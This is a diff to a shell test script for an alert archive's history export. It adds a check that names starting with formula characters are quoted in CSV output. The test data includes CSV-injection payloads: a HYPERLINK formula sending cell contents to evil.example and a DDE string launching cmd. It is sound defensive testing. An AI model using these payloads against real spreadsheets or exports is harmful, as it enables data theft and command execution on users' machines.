@@ -3,7 +3,8 @@
 # The alert archive through the real program, headless, in temp XDG dirs: every kind of
 # accepted line becomes a row that `torvane-alert history` prints in each format (CSV and
 # JSON read back by Python's parsers) with and without a running instance; its options
-# filter and refuse bad values; kill -9 in a storm leaves a database that passes
+# filter and refuse bad values; a name that a spreadsheet would run as a formula is quoted
+# in CSV; kill -9 in a storm leaves a database that passes
 # integrity_check and holds a gapless run of the storm's alerts; a read-only and a full
 # disk (tmpfs, when this user may mount one) are said once and stop neither notices nor the
 # history file.
@@ -77,7 +78,25 @@ PY
   [[ $format == running ]] && stop
 done
 
-# 2. kill -9 in a storm of distinct alerts: a whole database holding the storm's first
+# 2. Router text that a spreadsheet would run as a formula: the CSV cell starts with a quote
+#    (read back by Python's parser); the text and JSON output keep it as it came.
+rm -rf "$XDG_STATE_HOME"
+start
+formulas=('=HYPERLINK("http://evil.example/?"&A1,"Click")' "@SUM(1+1)*cmd|' /C calc'!A0" '+1-555-0100' '-2+3')
+for i in "${!formulas[@]}"; do s attack --name "${formulas[$i]}" --sid $((i + 1)); settle; done
+stop
+python3 - "$app" "${formulas[@]}" <<'PY' || fail "formulas in CSV"
+import csv, io, json, subprocess, sys
+app, names = sys.argv[1], sys.argv[2:]
+def run(*args):
+    return subprocess.run([app, "history", *args], check=True, capture_output=True).stdout.decode()
+rows = list(csv.DictReader(io.StringIO(run("--format", "csv"), newline="")))
+assert [r["name"] for r in rows] == ["'" + n for n in names], rows
+assert all(r[k][:1] not in ("=", "+", "-", "@") for r in rows for k in r), rows
+assert [o["name"] for o in json.loads(run("--format", "json"))] == names
+PY
+
+# 3. kill -9 in a storm of distinct alerts: a whole database holding the storm's first
 #    alerts without a gap, and the next start goes on writing it. The storm lasts 2 s; a gap
 #    is the archive's fault only while the kernel dropped no UDP datagram meanwhile (a loaded
 #    machine can), else the rows need only be the storm's, in order.
@@ -117,7 +136,7 @@ for delay in 0 0.6; do
   echo "kill -9 $delay s after the first row: $n alerts archived, whole"
 done
 
-# 3. A read-only and a full disk for the archive's folder (tmpfs): said once; notices and the
+# 4. A read-only and a full disk for the archive's folder (tmpfs): said once; notices and the
 #    history file beside it go on.
 rm -rf "$XDG_STATE_HOME" "$XDG_DATA_HOME"
 archive_dir=$(dirname "$archive"); mkdir -p "$archive_dir"
